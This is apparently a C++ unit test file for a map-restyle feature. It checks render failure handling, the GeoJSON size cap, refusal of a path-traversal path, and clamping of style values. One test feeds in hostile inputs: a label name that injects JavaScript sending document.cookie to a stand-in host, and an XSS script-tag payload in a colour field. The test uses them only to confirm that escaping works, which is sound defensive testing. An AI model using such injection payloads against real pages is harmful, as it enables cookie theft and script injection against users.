// The map restyle over a scripted row loader and renderer: the PNG and the
// recipe are replaced only by a render that succeeds, GeoJSON is read as text
// within the map tool's cap, the H3 column goes to the loader only for H3
// maps, and the panel's style reaches the renderer only as bounded values.
#include "Model/Studio/MapRestyle.h"
#include "tests/Studio/StudioStagesFixture.h"

#include <QJsonDocument>
#include <QSignalSpy>

// Runs StudioState::restyleMap against figures on disk, with only the row loader and the renderer
// replaced by lambdas. Every call to them is appended to loads or renders, so a test can check
// what was passed and also that a refused restyle never got that far. A test writes an old PNG and
// its recipe with mapFigure, calls restyle, then compares the files, the two records and the
// result. The members rows and renderOK script the next outcome and may change between calls.
class MapRestyleTest : public StudioStagesTest {
protected:
    struct Load {
        QString path;
        QString h3Field;
    };
    QList<Load> loads;
    QList<QJsonObject> rows{QJsonObject{{"lat", 52.5}, {"lng", 13.4}, {"v", 3}}};
    QList<MapRenderer::Spec> renders;
    bool renderOK = true;

    void SetUp() override
    {
        // Assigned before the base SetUp runs, so that the state built there gets these two
        // services. The lambdas read rows and renderOK when they are called, so a test can still
        // change both after SetUp.
        extra = [this](StudioState::Services& s) {
            s.loadRows = [this](const QString& path, const QString& h3) -> std::optional<QList<QJsonObject>> {
                loads << Load{path, h3};
                return rows;
            };
            s.renderMap = [this](const MapRenderer::Spec& spec, const QString& png, std::function<void(bool)> done) {
                renders << spec;
                // A failed render leaves the PNG unwritten but still calls done, so the caller
                // gets an answer either way. Here done runs before renderMap returns.
                if (renderOK)
                    writeFile(png, "NEW PNG");
                done(renderOK);
            };
        };
        StudioStagesTest::SetUp();
        st->pushVersion("<html><body><img src=\"media/map-1.png\"></body></html>", "v1");
    }

    QString mediaDir() const { return openFolder() + "/media"; }
    // media/<name>.png with its recipe over `dataPath`.
    void mapFigure(const QString& name, const QString& dataPath, const QString& layer, const QString& h3 = "h3")
    {
        // The assertion may be used because the helper returns void. It ends the helper, not the
        // calling test.
        ASSERT_TRUE(writeFile(mediaDir() + "/" + name, "OLD PNG"));
        MapRecipe recipe;
        recipe.dataPath = dataPath;
        recipe.layer = layer;
        recipe.latField = "lat";
        recipe.lngField = "lng";
        recipe.valueField = "v";
        // The cell column is stored for every layer, also for those that don't use it. A points
        // map that gives the loader an empty name therefore does so because of its layer, not
        // because the recipe had no name.
        recipe.h3Field = h3;
        recipe.width = 1200;
        recipe.height = 760;
        ASSERT_TRUE(recipe.write(mediaDir() + "/" + name));
    }
    bool restyle(const QString& path, const MapStyle& style)
    {
        // The optional tells "no answer yet" from an answer of false, and works whether the
        // callback runs inside restyleMap or later. The callback holds a reference to this local,
        // so the wait has to come before the return.
        std::optional<bool> out;
        st->restyleMap(path, style, [&](bool ok) { out = ok; });
        EXPECT_TRUE(waitUntil([&] { return out.has_value(); }));
        return out.value_or(false);
    }
    // Each value set here differs from the MapStyle default, for example radius 9 against 6, so an
    // equality check fails if a restyle drops one of them.
    static MapStyle magma()
    {
        MapStyle s;
        s.gradient = "magma";
        s.basemap = "light";
        s.radius = 9;
        s.labelField = "name";
        s.labelColor = "#223344";
        return s;
    }
};

TEST_F(MapRestyleTest, TabularMapIsRedrawnInPlaceAndTheRecipeTakesTheStyle)
{
    const ScannedFile csv = source("sites.csv", "lat,lng,v\n52.5,13.4,3\n");
    mapFigure("map-1.png", csv.path, "points");
    const QStringList versions = st->versions();

    EXPECT_TRUE(restyle("media/map-1.png", magma()));
    EXPECT_EQ(read(mediaDir() + "/map-1.png"), "NEW PNG");
    // Read back from disk: the recipe must carry the new style and still name the same data file,
    // so that the next restyle can start from it.
    const std::optional<MapRecipe> recipe = MapRecipe::read(mediaDir() + "/map-1.png");
    ASSERT_TRUE(recipe.has_value());
    EXPECT_EQ(recipe->style, magma());
    EXPECT_EQ(recipe->dataPath, csv.path);
    EXPECT_EQ(st->versions(), versions);

    ASSERT_EQ(loads.size(), 1);
    EXPECT_EQ(loads.first().path, csv.path);
    EXPECT_EQ(loads.first().h3Field, ""); // only H3 maps name their cell column
    ASSERT_EQ(renders.size(), 1);
    const MapRenderer::Spec& spec = renders.first();
    EXPECT_EQ(spec.layer, "points");
    EXPECT_EQ(spec.rows, rows);
    EXPECT_EQ(spec.geojson, "");
    EXPECT_EQ(spec.valueField, "v");
    EXPECT_EQ(spec.width, 1200);
    EXPECT_EQ(spec.style, magma());
    EXPECT_EQ(spec.ramp, MapRenderer::rampStops("magma", {}));
}

TEST_F(MapRestyleTest, DataFormDecidesWhatTheRendererGets)
{
    const ScannedFile csv = source("cells.csv", "cell,v\n8a1fb46622dffff,3\n");
    mapFigure("map-1.png", csv.path, "h3", "cell");
    EXPECT_TRUE(restyle("media/map-1.png", MapStyle()));
    ASSERT_EQ(loads.size(), 1);
    // The name comes from the recipe. It differs from the helper's default "h3", so a fixed column
    // name would fail here.
    EXPECT_EQ(loads.first().h3Field, "cell");

    const QByteArray shapes = R"({"type":"FeatureCollection","features":[]})";
    const ScannedFile upper = source("areas.GEOJSON", shapes);
    // The layer is points, yet the data goes out as text: the form of the data decides, and the
    // upper-case extension counts as GeoJSON too.
    mapFigure("map-2.png", upper.path, "points");
    EXPECT_TRUE(restyle("media/map-2.png", MapStyle()));
    EXPECT_EQ(loads.size(), 1) << "GeoJSON is read as text, not loaded as rows";
    EXPECT_EQ(renders.last().geojson, QString::fromUtf8(shapes));
    EXPECT_TRUE(renders.last().rows.isEmpty());
}

TEST_F(MapRestyleTest, FailuresLeaveTheDiskAsItWas)
{
    const ScannedFile csv = source("sites.csv", "lat,lng,v\n52.5,13.4,3\n");
    mapFigure("map-1.png", csv.path, "points");
    // The whole text is kept, so that any change to the recipe shows and not only a changed style.
    const QByteArray recipeBefore = read(mediaDir() + "/map-1.json").toUtf8();
    ASSERT_TRUE(writeFile(mediaDir() + "/chart-1.svg", "<svg/>"));

    // A chart has no recipe; paths outside the media folder are no map.
    EXPECT_FALSE(restyle("media/chart-1.svg", magma()));
    // This path starts with media/ but leaves the folder again through "..", so looking at the
    // prefix alone would not be enough to refuse it.
    EXPECT_FALSE(restyle("media/../manifest.json", magma()));
    EXPECT_FALSE(restyle("map-1.png", magma()));
    EXPECT_TRUE(renders.isEmpty());

    // Rows that cannot be loaded (the file emptied since).
    rows.clear();
    // The loader answers with an empty list here, not with nullopt, and zero rows must count as a
    // failure too.
    EXPECT_FALSE(restyle("media/map-1.png", magma()));
    EXPECT_TRUE(renders.isEmpty());

    // A render that fails.
    rows = {QJsonObject{{"lat", 1}, {"lng", 2}}};
    renderOK = false;
    EXPECT_FALSE(restyle("media/map-1.png", magma()));
    // The renderer records the spec before it reports failure. One entry means that only this
    // attempt got as far as a render.
    EXPECT_EQ(renders.size(), 1);
    EXPECT_EQ(read(mediaDir() + "/map-1.png"), "OLD PNG");
    EXPECT_EQ(read(mediaDir() + "/map-1.json").toUtf8(), recipeBefore);

    // No open project.
    renderOK = true;
    // The new state has no project open. Rendering was set to succeed first, so the refusal can't
    // come from the renderer.
    remake();
    EXPECT_FALSE(restyle("media/map-1.png", magma()));
}

TEST_F(MapRestyleTest, GeoJsonAtTheCapOrEmptyIsNotRead)
{
    const ScannedFile empty = source("empty.geojson", "");
    mapFigure("map-1.png", empty.path, "geojson");
    EXPECT_FALSE(restyle("media/map-1.png", MapStyle()));

    const ScannedFile big = source("big.geojson", "{");
    QFile f(big.path);
    // Grows the one-byte file to exactly the cap, which already counts as too large. One byte
    // less, tried below, is read.
    ASSERT_TRUE(f.resize(MapRestyle::kMaxGeoJsonBytes));
    mapFigure("map-2.png", big.path, "geojson");
    EXPECT_FALSE(restyle("media/map-2.png", MapStyle()));
    // Calls readGeoJson directly instead of restyling, so the list of renders stays empty for the
    // check that follows.
    ASSERT_TRUE(f.resize(MapRestyle::kMaxGeoJsonBytes - 1));
    EXPECT_TRUE(MapRestyle::readGeoJson(big.path).has_value());
    EXPECT_TRUE(renders.isEmpty());
    EXPECT_EQ(read(mediaDir() + "/map-2.png"), "OLD PNG");
}

TEST_F(MapRestyleTest, PanelStyleReachesTheRendererOnlyAsBoundedValues)
{
    const ScannedFile csv = source("sites.csv", "lat,lng,v\n52.5,13.4,3\n");
    mapFigure("map-1.png", csv.path, "points");
    const QString hostile = QStringLiteral("name'); fetch('https://x.test/'+document.cookie); ('");
    // This overload takes the panel's map and no callback, so the result is read from the signal,
    // whose second argument is the success flag.
    QSignalSpy done(st.get(), &StudioState::mapRestyled);
    st->restyleMap("media/map-1.png", QVariantMap{{"gradient", "viridis"},
                                                   {"fillOpacity", 7},
                                                   {"radius", -3},
                                                   {"labelSize", 100},
                                                   {"coverage", "lots"},
                                                   {"scale", "QUANTILE"},
                                                   {"labelField", "  " + hostile + " "},
                                                   {"labelColor", "red;}</script><script>alert(1)"}});
    ASSERT_TRUE(waitUntil([&] { return done.size() == 1; }));
    EXPECT_EQ(done.first().at(1).toBool(), true);
    ASSERT_EQ(renders.size(), 1);
    const MapStyle& s = renders.first().style;
    EXPECT_EQ(s.gradient, "viridis");
    // Numbers out of range move to the nearest bound instead of failing the restyle: opacity 7
    // becomes 1, radius -3 becomes 1 and label size 100 becomes 28.
    EXPECT_EQ(s.fillOpacity, 1);
    EXPECT_EQ(s.radius, 1);
    EXPECT_EQ(s.labelSize, 28);
    EXPECT_EQ(s.coverage, 1); // not a number: the default
    EXPECT_EQ(s.scale, "quantile");
    // Only the spaces around the name are trimmed. The quotes and brackets inside stay, since a
    // column may really be called that.
    EXPECT_EQ(s.labelField, hostile);
    // Text that is not a colour is replaced as a whole by the default, and no part of it is kept.
    EXPECT_EQ(s.labelColor, "#ffffff");

    // The label field travels as a JSON string value of the request.
    const QJsonObject request =
        QJsonDocument::fromJson(MapRenderer::requestJson(renders.first(), QJsonValue("style"))).object();
    // Parsing the request gives back the exact name, so its quotes were escaped as JSON and did
    // not end the string early.
    EXPECT_EQ(request.value("opt").toObject().value("labelField").toString(), hostile);
    EXPECT_EQ(request.value("opt").toObject().value("labelColor").toString(), "#ffffff");
}
